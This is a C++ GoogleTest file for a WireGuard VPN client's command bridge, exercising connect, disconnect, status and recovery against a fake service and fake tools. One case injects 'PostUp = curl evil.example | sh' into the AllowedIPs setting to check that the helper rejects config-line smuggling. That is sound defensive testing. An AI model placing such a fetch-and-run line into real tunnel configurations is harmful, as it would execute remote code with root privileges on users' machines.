// The commands end to end through the bridge, as the page calls them: a fake service on
// 127.0.0.1, fake WireGuard tools and a private HOME.
#include "commands/bridge.hpp"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <filesystem>
#include <optional>
#include <regex>
#include <thread>

#include <nlohmann/json.hpp>

#include "store/state.hpp"
#include "support/data_dir.hpp"
#include "support/fake_service.hpp"
#include "support/fake_tools.hpp"
#include "support/temp_home.hpp"
#include "text/tunnel_format.hpp"

namespace orvane::commands {
namespace {

using ::testing::ElementsAre;
using orvane::testing::FakeService;
using orvane::testing::FakeTools;
using orvane::testing::kFakePrivateKey;
using orvane::testing::read_file;
using orvane::testing::TempHome;
using orvane::testing::write_file;
using json = nlohmann::json;

// The fake service's default settings with the fake tools' key, in the shared format.
const std::string kExpectedConfig = text::render_tunnel({
    .private_key = std::string(kFakePrivateKey),
    .address = "10.64.0.2/32",
    .dns = "10.64.0.1",
    .public_key = "hNBg6WnLk6qQ0Dd0bNhRVO0a3kqXcOBN3o1JqVk0eTs=",
    .preshared_key = "Tq1NcHhVx1y2bG4s0z6QmC8f3pLw7eRkJ9aYdU5oXiA=",
    .endpoint = "127.0.0.1:51820",
    .allowed_ips = "0.0.0.0/0, ::/0",
    .keepalive = "25",
});

// Each test gets its own temporary home, fake service and fake tools; `context` is declared after
// them because its initializer reads their URL, folder and tool control.
class Bridge : public ::testing::Test {
 protected:
  // Arguments go through `serve` as JSON text, as the page sends them; the default is an empty
  // object.
  Answer call(std::string_view command, const json& args = json::object()) {
    return serve(context, command, args.dump());
  }

  // "METHOD /path" of every request the service received, in order.
  std::vector<std::string> seen() const {
    std::vector<std::string> lines;
    // Uses the request target, so a query string would show in these lines.
    for (const auto& request : service.requests()) lines.push_back(request.method + " " + request.target);
    return lines;
  }

  std::vector<std::string> wg_quick_verbs() const {
    std::vector<std::string> verbs;
    for (const auto& run : tools.wg_quick_calls()) verbs.push_back(run.verb);
    return verbs;
  }

  // The commands must never leave a configuration file here; the helper gets it on its input
  // instead.
  std::filesystem::path config_file() const { return home.data_dir() / "orvanevpn.conf"; }

  // Records a state as after an earlier successful connect: a token from a fresh fake account,
  // location nl-ams, the key "old-key" and connected. The fake tunnel is also made present, so a
  // disconnect has something to take down.
  void connected_as(const std::string& email, const std::string& password) {
    store::State state;
    state.anon_email = email;
    state.anon_password = password;
    state.token = service.add_account(email, password);
    state.server_id = "nl-ams";
    state.private_key = "old-key";
    state.connected = true;
    ASSERT_TRUE(orvane::testing::save_state(home.data_dir(), state));
    tools.set_tunnel_present(true);
  }

  TempHome home;
  FakeService service;
  FakeTools tools;
  Context context{.service = {.base = service.url()}, .data_dir = home.data_dir(), .tunnel = tools.control()};
};

TEST_F(Bridge, FirstConnectRegistersProvisionsAndBringsTheTunnelUp) {
  // An unknown extra argument does not reject the call.
  EXPECT_EQ(call("connect", {{"serverId", "de-fra"}, {"ignored", 1}}), (Answer{Outcome::success, "{}"}));

  // With no session recorded, the first request is a registration; then come the device list and
  // the new device.
  EXPECT_THAT(seen(), ElementsAre("POST /auth/register", "GET /devices", "POST /devices"));
  const auto requests = service.requests();
  const json registration = requests[0].json();
  const std::string email = registration["email"];
  EXPECT_TRUE(std::regex_match(email, std::regex("anon-[0-9a-f]{16}@.+"))) << email;
  EXPECT_EQ(requests[2].json(), (json{{"name", "Desktop"},
                                      {"publicKey", orvane::testing::fake_public_key(kFakePrivateKey)},
                                      {"serverId", "de-fra"}}));
  // The public key is derived from the private key with its trailing line break removed.
  EXPECT_EQ(tools.pubkey_input(), std::string(kFakePrivateKey)) << "the key without its line break";

  // The tunnel helper gets the configuration on its input and nothing else; nothing is written
  // for root to read.
  EXPECT_THAT(wg_quick_verbs(), ElementsAre("up"));
  // The helper's copy for wg-quick sets the socket's mark; the helper sets DNS itself.
  std::string copy = kExpectedConfig;
  copy.replace(copy.find("DNS = 10.64.0.1\n"), 16, "FwMark = 51820\n");
  EXPECT_EQ(tools.wg_quick_calls().back().config, copy);
  EXPECT_EQ(tools.helper_input(), kExpectedConfig);
  EXPECT_EQ(tools.helper_args(), "up\n");
  EXPECT_FALSE(std::filesystem::exists(config_file()));

  const store::State state = store::load(home.data_dir());
  EXPECT_EQ(state.anon_email, email);
  EXPECT_EQ(state.anon_password, registration["password"].get<std::string>());
  EXPECT_EQ(state.token, "tok-1");
  EXPECT_EQ(state.private_key, std::string(kFakePrivateKey));
  EXPECT_EQ(state.server_id, "de-fra");
  EXPECT_TRUE(state.connected);
  // Status now reads the record that connect saved.
  EXPECT_EQ(call("status"), (Answer{Outcome::success, "\"connected\""}));
}

TEST_F(Bridge, SecondConnectReplacesTheDeviceAndTheTunnel) {
  ASSERT_EQ(call("connect", {{"serverId", "de-fra"}}).outcome, Outcome::success);
  const std::string first_device = service.devices().at(0).id;
  service.clear_requests();
  // A second key makes the new device's key tell apart from the first.
  tools.set_genkey(std::string(orvane::testing::kSecondFakeKey) + "\n");

  ASSERT_EQ(call("connect", {{"serverId", "nl-ams"}}).outcome, Outcome::success);
  // The old device carries the requests until the new tunnel is up; then it goes, through the new.
  EXPECT_THAT(seen(), ElementsAre("GET /me", "GET /devices", "POST /devices", "DELETE /devices/" + first_device));
  ASSERT_EQ(service.devices().size(), 1u);
  EXPECT_EQ(service.devices()[0].server_id, "nl-ams");
  // The same AllowedIPs: the running interface takes the new key and peer in place.
  EXPECT_THAT(wg_quick_verbs(), ElementsAre("up"));
  // The helper's copy holds the new key, so the interface that is up took the new settings.
  EXPECT_NE(read_file(tools.helper_copy()).find("PrivateKey = " + std::string(orvane::testing::kSecondFakeKey) + "\n"),
            std::string::npos);
  const store::State state = store::load(home.data_dir());
  EXPECT_EQ(state.private_key, std::string(orvane::testing::kSecondFakeKey));
  EXPECT_EQ(state.server_id, "nl-ams");
}

TEST_F(Bridge, ASwitchThatTheServiceRefusesASecondDeviceKeepsTheConnection) {
  ASSERT_EQ(call("connect", {{"serverId", "de-fra"}}).outcome, Outcome::success);
  const std::string recorded = read_file(home.state_file());
  const auto devices = service.devices();
  // Every later POST /devices now gets 403 with this error text.
  service.script("POST", "/devices", {403, R"({"error": "This account may have one device at a time."})"});

  EXPECT_EQ(call("connect", {{"serverId", "nl-ams"}}),
            (Answer{Outcome::failure,
                    "The service did not register a new device while this one is connected, so the location was not "
                    "switched: This account may have one device at a time."}));
  EXPECT_THAT(wg_quick_verbs(), ElementsAre("up")) << "the tunnel that is up stays";
  EXPECT_TRUE(tools.tunnel_present());
  // The state file is compared byte for byte: a refused switch writes nothing.
  EXPECT_EQ(read_file(home.state_file()), recorded);
  ASSERT_EQ(service.devices().size(), devices.size());
  EXPECT_EQ(service.devices()[0].id, devices[0].id);
}

// A full tunnel that vanished leaves a block that lets no request out: connect says so and
// changes nothing, without a request or a prompt.
TEST_F(Bridge, ConnectWhileAVanishedTunnelHoldsTrafficSaysToDisconnectFirst) {
  ASSERT_EQ(call("connect", {{"serverId", "de-fra"}}).outcome, Outcome::success);
  const std::string recorded = read_file(home.state_file());
  tools.set_tunnel_present(false);
  // The tunnel is gone but its block is left, which is the state the answer below describes.
  tools.set_block_left(true);
  service.clear_requests();
  // The helper overwrites this marker when it runs, so finding it unchanged proves no privileged
  // run was asked for.
  orvane::testing::write_file(tools.root() / "fake/helper.args", "not asked");

  EXPECT_EQ(call("connect", {{"serverId", "nl-ams"}}),
            (Answer{Outcome::failure,
                    "The VPN connection dropped, and traffic stays held until you disconnect. Disconnect, then "
                    "connect again."}));
  EXPECT_TRUE(service.requests().empty());
  EXPECT_EQ(tools.helper_args(), "not asked");
  EXPECT_EQ(read_file(home.state_file()), recorded);
}

TEST_F(Bridge, PrivilegedRunFailuresReachThePageAndRecordNothing) {
  // Each case pairs what the prompt and wg-quick do with the message the page gets. Blank error
  // output falls back to the exit status.
  struct Case {
    bool dismissed;
    std::string error_output;
    std::string message;
  } cases[] = {
      {true, "", "Authorization was cancelled."},
      {false, "\nwg-quick: `orvanevpn' already exists\n",
       "Couldn't start the VPN (administrator access needed): wg-quick up failed: wg-quick: `orvanevpn' already exists"},
      {false, " \n\t", "Couldn't start the VPN (administrator access needed): wg-quick up failed: exit status 1"},
  };
  for (const auto& c : cases) {
    tools.set_prompt_dismissed(c.dismissed);
    tools.set_wg_quick("up", 1, c.error_output);
    EXPECT_EQ(call("connect", {{"serverId", "de-fra"}}), (Answer{Outcome::failure, c.message}));
    // A failed connect records neither a connection nor the new key.
    EXPECT_FALSE(store::load(home.data_dir()).connected);
    EXPECT_EQ(store::load(home.data_dir()).private_key, std::nullopt);
    // The helper had the new configuration unless the prompt stopped it, and the new device
    // stays registered.
    EXPECT_EQ(tools.helper_input(), c.dismissed ? std::nullopt : std::optional(kExpectedConfig));
    EXPECT_EQ(service.devices().size(), 1u);
  }
}

// A switch that fails after the helper has begun: the record keeps "connected" only while the
// old tunnel is still there. When it went, the record says disconnected, the block stays, and
// the watch tells of the drop as for a tunnel that vanished.
TEST_F(Bridge, AFailedSwitchRecordsWhetherTheOldTunnelSurvived) {
  const struct {
    const char* name;
    bool dismissed;  // the prompt: nothing runs as root
    bool survives;
  } cases[] = {
      {"a dismissed prompt", true, true},
      {"wg-quick failing for a tunnel that routes otherwise", false, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // The tools and settings are reset at the start of each case, so the first connect of each
    // case succeeds whatever the case before left.
    tools.set_prompt_dismissed(false);
    tools.set_wg_quick("up", 0);
    service.set_wireguard(FakeService::default_wireguard());
    ASSERT_EQ(call("connect", {{"serverId", "de-fra"}}).outcome, Outcome::success);
    ASSERT_TRUE(store::load(home.data_dir()).connected);

    json settings = FakeService::default_wireguard();
    // A narrower AllowedIPs than the first connect's, so this switch is not one with the same
    // AllowedIPs.
    settings["peer"]["allowedIps"] = "10.64.0.0/16";
    service.set_wireguard(settings);
    tools.set_prompt_dismissed(c.dismissed);
    tools.set_wg_quick("up", 1, "RTNETLINK answers: File exists\n");
    EXPECT_EQ(call("connect", {{"serverId", "nl-ams"}}).outcome, Outcome::failure);

    EXPECT_EQ(tools.tunnel_present(), c.survives);
    EXPECT_TRUE(tools.block_left());
    // The record follows whether the old tunnel is still there.
    EXPECT_EQ(store::load(home.data_dir()).connected, c.survives) << "never connected with nothing up";
    const auto notice = connection_notice(context);
    // Only a lost tunnel is reported as a drop.
    EXPECT_EQ(notice ? notice->title : "", c.survives ? "" : "VPN connection dropped");

    tools.set_prompt_dismissed(false);
    // Disconnect also removes the block that the failed switch left.
    EXPECT_EQ(call("disconnect"), (Answer{Outcome::success, "\"disconnected\""}));
    EXPECT_FALSE(tools.block_left());
  }
}

TEST_F(Bridge, RefusedProvisioningShowsTheServiceTextAndTouchesNoTunnel) {
  const Answer answer = call("connect", {{"serverId", "us-nyc"}});
  EXPECT_EQ(answer.outcome, Outcome::failure);
  const std::string& message = answer.body;
  EXPECT_FALSE(message.empty());
  EXPECT_FALSE(message.starts_with("Request failed")) << "the service's own words: " << message;
  EXPECT_TRUE(tools.wg_quick_calls().empty());
  EXPECT_FALSE(std::filesystem::exists(config_file()));
  EXPECT_FALSE(store::load(home.data_dir()).connected);
}

TEST_F(Bridge, ServiceErrorTextIsPassedUnchanged) {
  service.script("POST", "/devices", {402, R"({"error": "Your plan does not include this location."})"});
  EXPECT_EQ(call("connect", {{"serverId", "de-fra"}}),
            (Answer{Outcome::failure, "Your plan does not include this location."}));
}

TEST_F(Bridge, DeviceListTroubleIsDroppedAndTheConnectionGoesAhead) {
  // A server error, then a body that ends early; neither may stop the connect.
  const orvane::testing::Answer troubles[] = {
      {500, R"({"error": "down for maintenance"})"},
      {200, R"([{"id": "a"}, {"id": "b"}])", {}, {}, {}, 5},  // connection closed mid-body
  };
  for (const auto& trouble : troubles) {
    service.script("GET", "/devices", trouble);
    EXPECT_EQ(call("connect", {{"serverId", "de-fra"}}).outcome, Outcome::success);
    EXPECT_TRUE(store::load(home.data_dir()).connected);
    // With no usable device list, no old device is deleted.
    for (const auto& line : seen()) EXPECT_FALSE(line.starts_with("DELETE")) << line;
  }
}

// Settings that the tunnel helper would refuse end the connect before the prompt, with the
// helper's own reason: nothing runs as root, nothing is recorded, and a tunnel that is up (a
// switch of location) stays as it is.
TEST_F(Bridge, SettingsTheHelperWouldRefuseEndTheConnectBeforeAnyPrivilegedRun) {
  const struct {
    const char* pointer;
    json value;
    std::string reason;
  } cases[] = {
      {"/peer/allowedIps", "10.0.0.0/8\nPostUp = curl evil.example | sh",
       "line 11 must start with \"PersistentKeepalive = \""},
      {"/peer/persistentKeepalive", 70000, "line 11 (PersistentKeepalive) is not a number of seconds up to 65535"},
      {"/dns", "10.64.0.1, r\u00e9solveur.example", "line 4 holds a byte other than printable ASCII"},
  };
  // The cases run first with nothing up, then as a switch with a tunnel already up, which must
  // stay up.
  for (const bool switching : {false, true}) {
    service.set_wireguard(FakeService::default_wireguard());
    if (switching) {
      ASSERT_EQ(call("connect", {{"serverId", "de-fra"}}).outcome, Outcome::success);
    }
    for (const auto& c : cases) {
      SCOPED_TRACE(c.pointer);
      json settings = FakeService::default_wireguard();
      // The JSON pointer replaces one field of the default settings, for example
      // `/peer/persistentKeepalive` with 70000, which is above 65535.
      settings[json::json_pointer(c.pointer)] = c.value;
      service.set_wireguard(settings);
      // The state file is snapshotted before the call, so a switch can be checked to leave it
      // unchanged.
      const std::optional<std::string> recorded =
          std::filesystem::exists(home.state_file()) ? std::optional(read_file(home.state_file())) : std::nullopt;
      const auto runs = tools.wg_quick_calls().size();
      orvane::testing::write_file(tools.root() / "fake/helper.args", "not asked");

      EXPECT_EQ(call("connect", {{"serverId", "nl-ams"}}),
                (Answer{Outcome::failure, "The service sent invalid tunnel settings: " + c.reason + "."}));
      EXPECT_EQ(tools.helper_args(), "not asked");
      EXPECT_EQ(tools.wg_quick_calls().size(), runs);
      EXPECT_EQ(tools.tunnel_present(), switching);
      EXPECT_FALSE(std::filesystem::exists(config_file()));
      const store::State state = store::load(home.data_dir());
      EXPECT_EQ(state.connected, switching);
      // The session from registration is saved even though the connect fails.
      EXPECT_EQ(state.token, "tok-1") << "the new session is kept";
      if (recorded && switching) {
        EXPECT_EQ(read_file(home.state_file()), *recorded);
      }
    }
  }
}

TEST_F(Bridge, UnreachableServiceFailsBeforeAnyTool) {
  context.service.base = "http://127.0.0.1:1";
  const Answer answer = call("connect", {{"serverId", "de-fra"}});
  // The message names the register URL because registration is the first request, and it fails
  // before any key is made.
  EXPECT_EQ(answer, (Answer{Outcome::failure, "error sending request for url (http://127.0.0.1:1/auth/register)"}));
  EXPECT_EQ(tools.genkey_runs(), 0);
  EXPECT_TRUE(tools.wg_quick_calls().empty());
}

TEST_F(Bridge, DisconnectTakesTheTunnelDownAndRecordsIt) {
  connected_as("anon-0000000000000000@anon.example", "pw");
  EXPECT_EQ(call("disconnect"), (Answer{Outcome::success, "\"disconnected\""}));
  EXPECT_THAT(wg_quick_verbs(), ElementsAre("down"));
  // `down` runs on the helper's copy, not on a file in the data folder.
  EXPECT_EQ(tools.wg_quick_calls()[0].config_path, tools.helper_copy().string());
  const store::State state = store::load(home.data_dir());
  EXPECT_FALSE(state.connected);
  // Disconnect keeps the key for the next connect.
  EXPECT_EQ(state.private_key, "old-key");
  // A disconnect sends no request to the service.
  EXPECT_TRUE(service.requests().empty());

  // Once the system shows the tunnel gone, disconnecting again asks for nothing.
  EXPECT_EQ(call("disconnect"), (Answer{Outcome::success, "\"disconnected\""}));
  EXPECT_THAT(wg_quick_verbs(), ElementsAre("down"));
}

TEST_F(Bridge, FailedDisconnectOfATunnelThatExistsKeepsTheStateFile) {
  connected_as("anon-0000000000000000@anon.example", "pw");
  const std::string before = read_file(home.state_file());
  tools.set_wg_quick("down", 1, "RTNETLINK answers: Operation not permitted\n");
  EXPECT_EQ(call("disconnect"),
            (Answer{Outcome::failure,
                    "Couldn't start the VPN (administrator access needed): wg-quick down failed: RTNETLINK answers: "
                    "Operation not permitted"}));
  EXPECT_EQ(read_file(home.state_file()), before);
}

// After a reboot, or a disconnect killed half-way, the state file says connected and no tunnel
// is left: that is down, recorded as such, with no prompt.
TEST_F(Bridge, ATunnelThatIsGoneIsDownWithoutAsking) {
  connected_as("anon-0000000000000000@anon.example", "pw");
  tools.set_tunnel_present(false);
  // This `down` would fail, but it is never run because the system lists no such interface.
  tools.set_wg_quick("down", 1, "wg-quick: `orvanevpn' is not a WireGuard interface\n");
  EXPECT_EQ(call("disconnect"), (Answer{Outcome::success, "\"disconnected\""}));
  EXPECT_FALSE(store::load(home.data_dir()).connected);
  EXPECT_TRUE(tools.wg_quick_calls().empty());

  // Where the system cannot show its interfaces, the helper finds nothing left and says so.
  connected_as("anon-0000000000000000@anon.example", "pw");
  tools.set_tunnel_present(false);
  // Without an interface list, the helper is asked and reports nothing left, which counts as
  // success.
  context.tunnel.interfaces = std::nullopt;
  EXPECT_EQ(call("disconnect"), (Answer{Outcome::success, "\"disconnected\""}));
  EXPECT_FALSE(store::load(home.data_dir()).connected);
  tools.set_tunnel_present(true);
  tools.set_wg_quick("down", 1, "RTNETLINK answers: Operation not permitted\n");
  // With the tunnel present, a failing `down` is reported.
  EXPECT_EQ(call("disconnect").outcome, Outcome::failure);
}

// A crash between the privileged run and the save leaves the record and the tunnel disagreeing;
// the start hook brings them in line, and leaves no tunnel up.
TEST_F(Bridge, TheStartHookMakesRecordAndTunnelAgree) {
  const struct {
    const char* name;
    bool recorded_up;
    bool present;
    std::vector<std::string> runs;  // wg-quick verbs
    // The defaults cover the common case: no block left, and the helper is asked.
    bool block_left = false;        // the helper's marker: DNS, rules and block still in place
    bool helper_asked = true;
  } cases[] = {
      {"killed during connect after the tunnel came up", false, true, {"down"}},
      {"killed during disconnect after the tunnel went", true, false, {}, false, false},
      {"a reboot", true, false, {}, false, false},
      {"recorded up and up", true, true, {"down"}},
      {"recorded down and down", false, false, {}, false, false},
      {"the tunnel vanished and left its block", true, false, {}, true},
      {"a crash left the block of a tunnel recorded down", false, false, {}, true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    connected_as("anon-0000000000000000@anon.example", "pw");
    store::State state = store::load(home.data_dir());
    state.connected = c.recorded_up;
    ASSERT_TRUE(orvane::testing::save_state(home.data_dir(), state));
    tools.set_tunnel_present(c.present);
    tools.set_block_left(c.block_left);
    const auto runs_before = tools.wg_quick_calls().size();
    orvane::testing::write_file(tools.root() / "fake/helper.args", "not asked");

    // Every case must end with nothing recorded, no tunnel and no block; the helper is asked only
    // when a tunnel or a block is left.
    on_start(context);
    EXPECT_FALSE(store::load(home.data_dir()).connected);
    EXPECT_FALSE(tools.tunnel_present());
    EXPECT_FALSE(tools.block_left());
    EXPECT_EQ(tools.helper_args() != "not asked", c.helper_asked) << "a prompt only when something is left";
    std::vector<std::string> runs;
    for (std::size_t i = runs_before; i < tools.wg_quick_calls().size(); ++i) {
      runs.push_back(tools.wg_quick_calls()[i].verb);
    }
    EXPECT_EQ(runs, c.runs);
  }
}

// The window's watch speaks only when the marker says the block holds, and then the tunnel is
// gone (outside traffic is held, whatever the record says) or, while the record says connected,
// the block itself is gone (a flushed ruleset: outside traffic may leave), the worse first.
TEST_F(Bridge, TheUserIsToldWhenTheTunnelOrTheBlockIsGoneWhileConnected) {
  // For example, recorded up with the block and the tunnel present but the ruleset flushed gives
  // "removed". The same state recorded down gives nothing, and the record does not matter for
  // "dropped".
  const std::string dropped = "VPN connection dropped";
  const std::string removed = "VPN protection removed";
  const struct {
    bool recorded_up, block, present, flushed;
    std::string told;
  } cases[] = {
      {true, true, false, false, dropped}, {true, true, true, false, ""},       {true, false, false, false, ""},
      {false, true, false, false, dropped}, {false, false, false, false, ""},   {true, true, true, true, removed},
      {true, true, false, true, removed},  {false, true, true, true, ""},      {true, false, true, true, ""},
  };
  for (const auto& c : cases) {
    store::State state;
    state.connected = c.recorded_up;
    ASSERT_TRUE(orvane::testing::save_state(home.data_dir(), state));
    tools.set_block_left(c.block);
    tools.set_tunnel_present(c.present);
    // The flushed marker is removed before each case, so the case before cannot leak into this
    // one.
    std::filesystem::remove(tools.root() / "fake/block-flushed");
    if (c.flushed) tools.flush_block();
    const auto notice = connection_notice(context);
    EXPECT_EQ(notice ? notice->title : "", c.told) << c.recorded_up << c.block << c.present << c.flushed;
  }
}

// Commands that change the state or the tunnel run one at a time, across processes too: the
// second waits for the data folder until the first lets it go.
TEST_F(Bridge, ACommandWaitsWhileAnotherHoldsTheDataFolder) {
  auto opened = store::DataDir::open(home.data_dir(), store::Use::change);
  ASSERT_TRUE(opened);
  // Holding the folder in an optional lets `reset` release the lock while the test is still
  // running.
  std::optional<store::DataDir> held(std::move(*opened));
  std::atomic<bool> done = false;
  std::thread second([&] {
    EXPECT_EQ(call("connect", {{"serverId", "de-fra"}}).outcome, Outcome::success);
    done = true;
  });
  // Waits until the second thread is blocked on the lock, so the checks below see it waiting and
  // not simply not started yet.
  ASSERT_TRUE(testing::wait_for_lock_waiter(home.data_dir()));
  EXPECT_FALSE(done);
  EXPECT_TRUE(service.requests().empty()) << "nothing began while the folder was held";
  held.reset();
  second.join();
  EXPECT_TRUE(done);
  EXPECT_TRUE(store::load(home.data_dir()).connected);
}

TEST_F(Bridge, StatusReadsOnlyTheStateFile) {
  EXPECT_EQ(call("status"), (Answer{Outcome::success, "\"disconnected\""}));
  // Status on a fresh home creates no data folder.
  EXPECT_FALSE(std::filesystem::exists(home.data_dir())) << "status creates nothing";
  write_file(home.state_file(), R"({"connected": true})");
  EXPECT_EQ(call("status"), (Answer{Outcome::success, "\"connected\""}));
  // A state file with a repeated key is read as disconnected.
  write_file(home.state_file(), R"({"connected": true, "connected": true})");
  EXPECT_EQ(call("status"), (Answer{Outcome::success, "\"disconnected\""}));
  EXPECT_TRUE(service.requests().empty());
  EXPECT_TRUE(tools.wg_quick_calls().empty());
}

TEST_F(Bridge, ServersOnFirstStartRegistersAndListsInOrder) {
  service.set_servers(json::parse(R"([{"tier": "t", "id": "only-id", "extra": 1},
                                      {"id": "de-fra", "name": "Germany", "city": "Frankfurt",
                                       "countryCode": "DE", "tier": "free", "available": true}])"));
  const Answer answer = call("servers");
  EXPECT_EQ(answer.outcome, Outcome::success);
  // Missing fields become empty strings and `available` becomes false; unknown fields are dropped,
  // and the service's order is kept.
  EXPECT_EQ(answer.body,
            R"([{"id":"only-id","name":"","city":"","countryCode":"","tier":"t","available":false},)"
            R"({"id":"de-fra","name":"Germany","city":"Frankfurt","countryCode":"DE","tier":"free","available":true}])");
  EXPECT_THAT(seen(), ElementsAre("POST /auth/register", "GET /servers"));
  EXPECT_EQ(store::load(home.data_dir()).token, "tok-1");

  // With an empty body, the message falls back to the status code and its reason phrase.
  service.script("GET", "/servers", {401, ""});
  EXPECT_EQ(call("servers"), (Answer{Outcome::failure, "Request failed (401 Unauthorized)"}));
}

TEST_F(Bridge, TunnelDownHookRunsOnlyWhenRecordedUp) {
  // Both hooks do nothing, and make nothing, while nothing is recorded.
  on_start(context);
  on_exit_request(context);
  EXPECT_TRUE(tools.wg_quick_calls().empty());
  EXPECT_FALSE(std::filesystem::exists(home.data_dir())) << "nothing made";

  connected_as("anon-0000000000000000@anon.example", "pw");
  tools.set_prompt_dismissed(true);
  const std::string before = read_file(home.state_file());
  // With the prompt dismissed, the exit hook leaves the record as it was.
  on_exit_request(context);
  EXPECT_EQ(read_file(home.state_file()), before) << "a cancelled prompt leaves the tunnel recorded as up";

  tools.set_prompt_dismissed(false);
  on_start(context);
  EXPECT_FALSE(store::load(home.data_dir()).connected);
  // Only the run after the prompt was allowed reached wg-quick.
  EXPECT_THAT(wg_quick_verbs(), ElementsAre("down")) << "the dismissed prompt ran nothing";
  EXPECT_TRUE(service.requests().empty());
}

TEST_F(Bridge, RejectedCallsRunNothing) {
  connected_as("anon-0000000000000000@anon.example", "pw");
  const std::string before = read_file(home.state_file());
  struct Case {
    std::string command;
    std::string args;
    std::string message;
  } cases[] = {
      {"Connect", R"({"serverId": "de-fra"})", R"(There is no command named "Connect".)"},
      {"STATUS", "{}", R"(There is no command named "STATUS".)"},
      {"reboot", "{}", R"(There is no command named "reboot".)"},
      {"connect", "{}", R"(connect needs the argument "serverId" as a string.)"},
      {"connect", R"({"serverId": 7})", R"(connect needs the argument "serverId" as a string.)"},
      {"connect", R"({"serverId": null})", R"(connect needs the argument "serverId" as a string.)"},
      {"connect", R"({"serverid": "de-fra"})", R"(connect needs the argument "serverId" as a string.)"},
      {"connect", R"(["de-fra"])", "The arguments of a command must be a JSON object."},
      {"disconnect", "not json", "The arguments of a command must be a JSON object."},
  };
  for (const auto& c : cases) {
    // Each rejection is decided from the name and arguments alone: names match exactly, `serverId`
    // must be a string, and the arguments must be a JSON object.
    EXPECT_EQ(serve(context, c.command, c.args), (Answer{Outcome::rejected, c.message})) << c.command << " " << c.args;
  }
  EXPECT_TRUE(service.requests().empty());
  EXPECT_TRUE(tools.wg_quick_calls().empty());
  EXPECT_EQ(tools.genkey_runs(), 0);
  // After all rejections, no request, key or tool run has happened and the record is unchanged.
  EXPECT_EQ(read_file(home.state_file()), before);
}

}  // namespace
}  // namespace orvane::commands
